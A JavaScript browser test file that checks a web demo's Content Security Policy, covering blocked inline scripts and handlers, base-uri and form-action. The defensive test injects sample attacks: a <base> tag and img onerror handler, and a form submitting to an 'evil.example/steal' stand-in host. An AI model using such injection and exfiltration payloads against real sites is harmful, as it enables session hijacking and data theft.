import { test, before, after } from 'node:test'
import assert from 'node:assert/strict'
import { BASE, SANITISER_CHUNK as SANITISER, openBrowser, phonePage } from './browser.mjs'

let browser
before(async () => {
  browser = await openBrowser()
})
after(async () => {
  await browser?.close()
})

test('the page runs under its security policy: inline scripts and handlers are refused and reported', async () => {
  const { page, errors } = await phonePage(browser)
  await page.goto(BASE)
  await page.locator('.fw-page[data-route="/pages/index/index"]').waitFor()
  // The demo's fake back-end answers over HTTP on the page's own origin: no worker stands between.
  assert.equal(await page.evaluate(() => Boolean(navigator.serviceWorker.controller)), false)
  assert.deepEqual(errors, [])
  const ran = await page.evaluate(async () => {
    const s = document.createElement('script')
    s.textContent = 'window.__inlineRan = true'
    document.body.append(s)
    document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="window.__handlerRan = true">')
    await new Promise((r) => setTimeout(r, 300))
    return [Boolean(window.__inlineRan), Boolean(window.__handlerRan)]
  })
  assert.deepEqual(ran, [false, false])
  const reported = (directive) => errors.some((e) => e.startsWith(`policy violation: ${directive} `))
  for (let i = 0; i < 40 && !(reported('script-src-elem') && reported('script-src-attr')); i++)
    await page.waitForTimeout(50)
  assert.ok(reported('script-src-elem') && reported('script-src-attr'), errors.join('\n'))
})

test('no form leaves the page and no <base> applies; the sanitiser’s reports pass, the same breach elsewhere fails', async () => {
  const { page, context, errors } = await phonePage(browser)
  // Every report the page raises, let through or not.
  await context.addInitScript(() => {
    window.__reports = []
    document.addEventListener('securitypolicyviolation', (e) =>
      window.__reports.push({ directive: e.effectiveDirective, source: e.sourceFile }),
    )
  })
  await page.goto(BASE)
  await page.locator('.fw-page[data-route="/pages/index/index"]').waitFor()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  assert.match(policy, /(^|; )form-action 'none'(;|$)/)
  assert.match(policy, /(^|; )base-uri 'none'(;|$)/)

  // A model guide with a <base> and a handler, as the server might send it.
  const guide =
    '<base href="https://evil.example/"><p>Hostile guide</p>' +
    `<img src="${BASE}static/app/launch.png" onerror="window.__ran = 1">`
  await page.evaluate(
    (data) =>
      window.demoServer.fault('member.Member/getIntroBook', { kind: 'reply', body: { code: 200, data } }),
    guide,
  )
  await page.evaluate(() => (location.hash = '#/nextView/webview?cardModel=P01'))
  await page.locator('[data-test=intro]').filter({ hasText: 'Hostile guide' }).waitFor()
  await page.waitForFunction(() => window.__reports.length >= 2)
  const reports = await page.evaluate(() => window.__reports)
  assert.deepEqual([...new Set(reports.map((r) => r.directive))].sort(), ['base-uri', 'script-src-attr'])
  assert.ok(
    reports.every((r) => SANITISER.test(r.source)),
    JSON.stringify(reports),
  )
  const baseIsApp = () => page.evaluate((base) => document.baseURI.startsWith(base), BASE)
  assert.ok(await baseIsApp())
  assert.deepEqual(errors, [])

  // The page's own document: a <base> and a form that submits are refused and fail the flow.
  const address = page.url()
  await page.evaluate(() => {
    const base = document.createElement('base')
    base.href = 'https://evil.example/'
    document.head.append(base)
    const form = document.createElement('form')
    form.action = 'https://evil.example/steal'
    document.body.append(form)
    form.submit()
  })
  const reported = (directive) => errors.some((e) => e.startsWith(`policy violation: ${directive} `))
  for (let i = 0; i < 40 && !(reported('base-uri') && reported('form-action')); i++)
    await page.waitForTimeout(50)
  assert.ok(reported('base-uri') && reported('form-action'), errors.join('\n'))
  assert.equal(page.url(), address)
  assert.ok(await baseIsApp())
  assert.equal(await page.evaluate(() => window.__ran), undefined)
})
